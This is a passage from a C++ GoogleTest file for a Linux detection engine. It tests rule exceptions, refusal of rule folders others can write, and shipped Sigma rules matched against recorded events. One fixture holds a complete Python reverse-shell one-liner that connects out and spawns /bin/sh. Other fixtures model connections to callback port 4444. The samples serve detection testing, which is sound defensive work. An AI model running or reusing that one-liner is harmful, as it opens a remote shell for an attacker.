    const QByteArray on = lines({"overrides:", "  - id: aaaaaaaa-0000-0000-0000-000000000001", "    enabled: true"});
    const RuleSet set({}, {contentOf(sigma, "s.yml"), contentOf(on)});
    const QList<RuleRow> rows = set.rows();
    ASSERT_EQ(rows.size(), 1);
    EXPECT_EQ(rows[0].state, QStringLiteral("skipped"));
    EXPECT_TRUE(rows[0].reason.contains(QLatin1String("LogonId")));
    EXPECT_TRUE(set.matching(processEvent(QStringLiteral("/bin/sh"), QStringLiteral("sh"))).isEmpty());
}

// One exception under reverse-shell; excepted is whether judge then drops the finding.
struct ExceptionCase {
    const char* name;
    const char* exception;
    RuleSubject subject;
    bool excepted;
};

class RuleException_ : public ::testing::TestWithParam<ExceptionCase> {};

// A finding is excepted when judge returns nullopt for it.
TEST_P(RuleException_, HoldsOnlyForWhatTheSubjectIs)
{
    const ExceptionCase& c = GetParam();
    const RuleSet set(kBuiltins, {contentOf(QByteArray("overrides:\n  - id: reverse-shell\n    exceptions:\n      - ") + c.exception + "\n")});
    ASSERT_TRUE(set.errors().isEmpty()) << set.errors()[0].text().toStdString();
    EXPECT_EQ(!set.judge(QStringLiteral("reverse-shell"), Severity::critical, c.subject).has_value(), c.excepted);
}

RuleSubject withParent(RuleSubject s, const QString& parent, bool rootOnly)
{
    s.parentExe = parent;
    s.parentRootOnly = rootOnly;
    return s;
}

// sha256 is a callable that returns hash. Subjects built without withHash leave it unset, as in
// the HashUnknown case.
RuleSubject withHash(RuleSubject s, const QString& hash)
{
    s.sha256 = [hash] { return hash; };
    return s;
}

// 64 lowercase hex characters. The exceptions write the same hash in uppercase, so HashMatches
// also shows the case is ignored.
const QString kHash = QStringLiteral("ab").repeated(32);

// A path or parent exception holds only for a root-only location, so the same rule under /home or
// /tmp does not except. A user may be given by name or by uid as text. Fields in one exception
// must all hold: socat run by alice fails user backup. A hash exception needs a known hash that is
// equal.
const ExceptionCase kExceptions[] = {
    {"PathInRootFolder", "{path: /usr/bin/socat}", subject(QStringLiteral("/usr/bin/socat"), true), true},
    {"PathInUserFolderIsNoException", "{path: /home/alice/bin/socat}", subject(QStringLiteral("/home/alice/bin/socat"), false), false},
    {"PathGlob", "{path: /opt/tool/*}", subject(QStringLiteral("/opt/tool/agent"), true), true},
    {"OtherPath", "{path: /usr/bin/socat}", subject(QStringLiteral("/usr/bin/ncat"), true), false},
    {"UserByName", "{user: backup}", subject(QStringLiteral("/x"), false, 34, QStringLiteral("backup")), true},
    {"UserById", "{user: '34'}", subject(QStringLiteral("/x"), false, 34, QStringLiteral("backup")), true},
    {"OtherUser", "{user: backup}", subject(QStringLiteral("/x"), false, 1000, QStringLiteral("alice")), false},
    {"PathAndUserBothNeeded", "{path: /usr/bin/socat, user: backup}", subject(QStringLiteral("/usr/bin/socat"), true), false},
    {"ParentInRootFolder", "{parent: /usr/sbin/cron}",
     withParent(subject(QStringLiteral("/bin/sh"), true), QStringLiteral("/usr/sbin/cron"), true), true},
    {"ParentInUserFolderIsNoException", "{parent: /tmp/cron}",
     withParent(subject(QStringLiteral("/bin/sh"), true), QStringLiteral("/tmp/cron"), false), false},
    {"HashMatches", "{sha256: ABABABABABABABABABABABABABABABABABABABABABABABABABABABABABABABAB}",
     withHash(subject(QStringLiteral("/home/alice/tool"), false), kHash), true},
    {"HashDiffers", "{sha256: ABABABABABABABABABABABABABABABABABABABABABABABABABABABABABABABAB}",
     withHash(subject(QStringLiteral("/home/alice/tool"), false), QStringLiteral("cd").repeated(32)), false},
    {"HashUnknown", "{sha256: ABABABABABABABABABABABABABABABABABABABABABABABABABABABABABABABAB}",
     subject(QStringLiteral("/home/alice/tool"), false), false},
};

INSTANTIATE_TEST_SUITE_P(Cases, RuleException_, ::testing::ValuesIn(kExceptions),
                         [](const auto& info) { return std::string(info.param.name); });

// Writing the state document and parsing it back must give the same time, folders, rows and
// errors. The override of ghost makes the one error.
TEST(RuleSet, StateDocumentReadsBackAsWritten)
{
    const RuleSet set(kBuiltins, {contentOf(lines({"overrides:", "  - id: files/burst", "    enabled: false", "  - id: ghost",
                                                   "    severity: low"}))});
    const auto state = parseRulesState(rulesStateDocument(set, 1234, {QStringLiteral("/etc/tarnwick/rules.d")}));
    ASSERT_TRUE(state);
    EXPECT_EQ(state->loadedAtUnix, 1234);
    EXPECT_EQ(state->folders, QStringList{QStringLiteral("/etc/tarnwick/rules.d")});
    EXPECT_EQ(state->rows, set.rows());
    ASSERT_EQ(state->errors.size(), 1);
    EXPECT_EQ(state->errors[0].text(), set.errors()[0].text());
}

// ------------------------------------------------------------ rule folders

void writeFile(const QString& path, const QByteArray& bytes, QFile::Permissions perms = QFile::ReadOwner | QFile::WriteOwner
                                                                                          | QFile::ReadGroup | QFile::ReadOther)
{
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate)) << path.toStdString();
    f.write(bytes);
    f.close();
    ASSERT_TRUE(f.setPermissions(perms));
}

// An override turning reverse-shell off, used as the content of every rule file below.
const QByteArray kOverride = lines({"overrides:", "  - id: reverse-shell", "    enabled: false"});

// Only 10-good.yml and the nested .yaml load, in that order. A group-writable file, a link and a
// folder open to all (0777) are each refused with a reason. notes.txt is not a rule file and the
// missing folder is not there, so neither shows up in refusals.
TEST(RuleFolders, LoadsOwnFilesAndRefusesWhatOthersCanChange)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString root = dir.filePath(QStringLiteral("rules"));
    ASSERT_TRUE(QDir().mkpath(root + QStringLiteral("/sub")));
    ASSERT_TRUE(QDir().mkpath(root + QStringLiteral("/open")));
    ASSERT_EQ(::chmod(QFile::encodeName(root).constData(), 0755), 0);
    ASSERT_EQ(::chmod(QFile::encodeName(root + QStringLiteral("/sub")).constData(), 0755), 0);
    ASSERT_EQ(::chmod(QFile::encodeName(root + QStringLiteral("/open")).constData(), 0777), 0);
    writeFile(root + QStringLiteral("/10-good.yml"), kOverride);
    writeFile(root + QStringLiteral("/sub/20-nested.yaml"), kOverride);
    writeFile(root + QStringLiteral("/open/30-in-open-folder.yml"), kOverride);
    writeFile(root + QStringLiteral("/40-group-writable.yml"), kOverride,
              QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup | QFile::WriteGroup);
    writeFile(root + QStringLiteral("/notes.txt"), "not a rule file");
    writeFile(dir.filePath(QStringLiteral("elsewhere.yml")), kOverride);
    ASSERT_TRUE(QFile::link(dir.filePath(QStringLiteral("elsewhere.yml")), root + QStringLiteral("/50-link.yml")));

    const RuleFolderLoad load = loadRuleFolders({root, dir.filePath(QStringLiteral("missing"))}, ::geteuid());
    EXPECT_EQ(load.readFiles, (QStringList{root + QStringLiteral("/10-good.yml"), root + QStringLiteral("/sub/20-nested.yaml")}));
    QStringList refused;
    for (const RuleError& e : load.refusals)
        refused << e.file.mid(root.size() + 1) + QStringLiteral(": ") + e.reason;
    ASSERT_EQ(load.refusals.size(), 3) << refused.join(QLatin1Char('\n')).toStdString();
    EXPECT_TRUE(refused[0].startsWith(QStringLiteral("40-group-writable.yml: can be written by other users")));
    EXPECT_TRUE(refused[1].startsWith(QStringLiteral("50-link.yml: is a link")));
    EXPECT_TRUE(refused[2].startsWith(QStringLiteral("open: folder can be written by other users")));
}

// The loop runs once for open itself and once for inner below it, so each turn resets open to
// 0777, undoing the sticky bit the turn before set. Without the sticky bit, both are refused
// because of open.
TEST(RuleFolders, RefusesAFolderOthersCanWriteOrOneBelowIt)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString open = dir.filePath(QStringLiteral("open"));
    const QString inner = open + QStringLiteral("/inner");
    ASSERT_TRUE(QDir().mkpath(inner));
    ASSERT_EQ(::chmod(QFile::encodeName(inner).constData(), 0755), 0);
    writeFile(inner + QStringLiteral("/rules.yml"), kOverride);
    for (const QString& target : {open, inner}) {
        ASSERT_EQ(::chmod(QFile::encodeName(open).constData(), 0777), 0);
        const RuleFolderLoad load = loadRuleFolders({target}, ::geteuid());
        EXPECT_TRUE(load.readFiles.isEmpty()) << target.toStdString();
        ASSERT_EQ(load.refusals.size(), 1);
        EXPECT_TRUE(load.refusals[0].reason.contains(QLatin1String("can be written by other users")))
            << load.refusals[0].reason.toStdString();
        // The sticky bit keeps others from moving what lies below: the
        // folder inside is accepted then, the open one itself still not.
        ASSERT_EQ(::chmod(QFile::encodeName(open).constData(), 01777), 0);
        EXPECT_EQ(loadRuleFolders({target}, ::geteuid()).readFiles.size(), target == inner ? 1 : 0);
    }
}

TEST(RuleFolders, RefusesWhatAnotherUserOwns)
{
    // Only root can chown a file to another user.
    if (::geteuid() != 0)
        GTEST_SKIP() << "giving a file away needs root";
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString mine = dir.filePath(QStringLiteral("mine"));
    const QString theirs = dir.filePath(QStringLiteral("theirs"));
    ASSERT_TRUE(QDir().mkpath(mine));
    ASSERT_TRUE(QDir().mkpath(theirs));
    ASSERT_EQ(::chmod(QFile::encodeName(mine).constData(), 0755), 0);
    ASSERT_EQ(::chmod(QFile::encodeName(theirs).constData(), 0755), 0);
    writeFile(mine + QStringLiteral("/given-away.yml"), kOverride);
    writeFile(theirs + QStringLiteral("/rules.yml"), kOverride);
    // A uid other than the test's own; it need not exist on the system.
    constexpr uid_t other = 54321;
    ASSERT_EQ(::chown(QFile::encodeName(mine + QStringLiteral("/given-away.yml")).constData(), other, other), 0);
    ASSERT_EQ(::chown(QFile::encodeName(theirs).constData(), other, other), 0);
    // One file given away inside a folder of ours, and a folder owned by the other uid; each gives
    // one refusal, and nothing is read.
    const RuleFolderLoad load = loadRuleFolders({mine, theirs}, ::geteuid());
    EXPECT_TRUE(load.readFiles.isEmpty());
    ASSERT_EQ(load.refusals.size(), 2);
    EXPECT_TRUE(load.refusals[0].reason.contains(QLatin1String("owned by another user (owner uid 54321"))) << load.refusals[0].reason.toStdString();
    EXPECT_TRUE(load.refusals[1].reason.contains(QLatin1String("rule folder is owned by another user"))) << load.refusals[1].reason.toStdString();
    // The same files are that user's own when the engine runs as them.
    EXPECT_EQ(loadRuleFolders({theirs}, other).readFiles.size(), 1);
}

// ------------------------------------------------------ shipped Sigma rules

QList<RuleFileContent> shippedSigma()
{
    QList<RuleFileContent> out;
    QDirIterator it(QStringLiteral(TARNWICK_SOURCE_DIR "/rules/sigma"), {QStringLiteral("*.yml")}, QDir::Files,
                    QDirIterator::Subdirectories);
    QStringList files;
    while (it.hasNext())
        files << it.next();
    files.sort();
    for (const QString& f : std::as_const(files))
        out << loadRuleFile(f);
    return out;
}

TEST(ShippedSigma, EveryRuleLoadsOrIsSkippedWithAReasonAndKeepsItsAuthor)
{
    const QList<RuleFileContent> files = shippedSigma();
    // The count of shipped files is pinned: adding or removing one must change it here.
    ASSERT_EQ(files.size(), 135);
    int judged = 0, enabled = 0;
    QStringList skipped;
    for (const RuleFileContent& c : files) {
        ASSERT_TRUE(c.errors.isEmpty()) << c.errors[0].text().toStdString();
        ASSERT_EQ(c.rules.size(), 1);
        const RuleDef& r = c.rules[0];
        EXPECT_FALSE(r.author.isEmpty()) << r.file.toStdString();
        if (r.detection) {
            ++judged;
            enabled += r.enabled;
        } else {
            EXPECT_FALSE(r.skipped.isEmpty());
            skipped << r.title + QStringLiteral(": ") + r.skipped;
        }
    }
    // Printed for the README's figures.
    std::printf("shipped Sigma rules: %d judged (%d on by default), %lld skipped\n", judged, enabled,
                static_cast<long long>(skipped.size()));
    for (const QString& s : std::as_const(skipped))
        std::printf("  skipped: %s\n", qPrintable(s));
    // At least 125 of the 135 must compile to a detection; the rest are printed above with their
    // reason.
    EXPECT_GE(judged, 125);
}

// An event as the engine would record it, and the titles of the shipped rules expected to match.
struct RecordedEvent {
    const char* name;
    EventRecord event;
    QStringList expectedTitles; // the enabled rules that match, sorted; empty for benign events
};

// A file write by image, run as root.
EventRecord fileEvent(const QString& path, const QString& image)
{
    EventRecord e;
    e.kind = RuleEvent::file;
    e.fields.insert(QStringLiteral("TargetFilename"), path);
    e.fields.insert(QStringLiteral("Image"), image);
    e.fields.insert(QStringLiteral("User"), QStringLiteral("root"));
    return e;
}

// An outbound connection by alice; the port is stored as text, as the records hold it.
EventRecord connectEvent(const QString& image, const QString& ip, int port)
{
    EventRecord e;
    e.kind = RuleEvent::network;
    e.fields.insert(QStringLiteral("Image"), image);
    e.fields.insert(QStringLiteral("DestinationIp"), ip);
    e.fields.insert(QStringLiteral("DestinationPort"), QString::number(port));
    e.fields.insert(QStringLiteral("Initiated"), QStringLiteral("true"));
    e.fields.insert(QStringLiteral("User"), QStringLiteral("alice"));
    return e;
}

// Adds a parent to a copy of the event.
EventRecord withParentImage(EventRecord e, const QString& parent, const QString& parentCmd)
{
    e.fields.insert(QStringLiteral("ParentImage"), parent);
    e.fields.insert(QStringLiteral("ParentCommandLine"), parentCmd);
    return e;
}

class ShippedSigmaOnEvents : public ::testing::TestWithParam<RecordedEvent> {};

TEST_P(ShippedSigmaOnEvents, RaisesTheRulesThatFitAndNoOthers)
{
    // static, so the shipped files are loaded and compiled once for all cases.
    static const RuleSet set({}, shippedSigma());
    QStringList titles;
    for (const RuleDef* r : set.matching(GetParam().event))
        titles << r->title;
    // Sorted because matching gives no fixed order and the expected lists are sorted.
    titles.sort();
    EXPECT_EQ(titles, GetParam().expectedTitles) << titles.join(QStringLiteral(" | ")).toStdString();
}

const RecordedEvent kRecorded[] = {
    {"PythonPtyReverseShell",
     processEvent(QStringLiteral("/usr/bin/python3.11"),
                  QStringLiteral("python3 -c import socket,os,pty;s=socket.socket();s.connect((\"10.0.0.5\",4242));"
                                 "[os.dup2(s.fileno(),f) for f in(0,1,2)];pty.spawn(\"/bin/sh\")")),
     {QStringLiteral("Python Reverse Shell Execution Via PTY And Socket Modules")}},
    {"BashConnectsOut", connectEvent(QStringLiteral("/usr/bin/bash"), QStringLiteral("203.0.113.7"), 4444),
     {QStringLiteral("Linux Reverse Shell Indicator"), QStringLiteral("Potentially Suspicious Malware Callback Communication - Linux")}},
    {"CurlToCallbackPort", connectEvent(QStringLiteral("/usr/bin/curl"), QStringLiteral("203.0.113.7"), 4444),
     {QStringLiteral("Potentially Suspicious Malware Callback Communication - Linux")}},
    {"BashToLoopbackIsFiltered", connectEvent(QStringLiteral("/usr/bin/bash"), QStringLiteral("127.0.0.1"), 4444), {}},
    {"BenignListing", processEvent(QStringLiteral("/usr/bin/ls"), QStringLiteral("ls -la /home/alice")), {}},
    {"BenignBuild", withParentImage(processEvent(QStringLiteral("/usr/bin/make"), QStringLiteral("make -j2 all")),
                                    QStringLiteral("/usr/bin/bash"), QStringLiteral("bash")),
     {}},
    {"BenignGit", processEvent(QStringLiteral("/usr/bin/git"), QStringLiteral("git status --short")), {}},
    {"BenignBrowserConnection", connectEvent(QStringLiteral("/usr/lib/firefox/firefox"), QStringLiteral("203.0.113.7"), 443), {}},
    {"BenignFileInHome", fileEvent(QStringLiteral("/home/alice/notes.txt"), QStringLiteral("/usr/bin/vim.basic")), {}},
};

INSTANTIATE_TEST_SUITE_P(Cases, ShippedSigmaOnEvents, ::testing::ValuesIn(kRecorded),
                         [](const auto& info) { return std::string(info.param.name); });

} // namespace
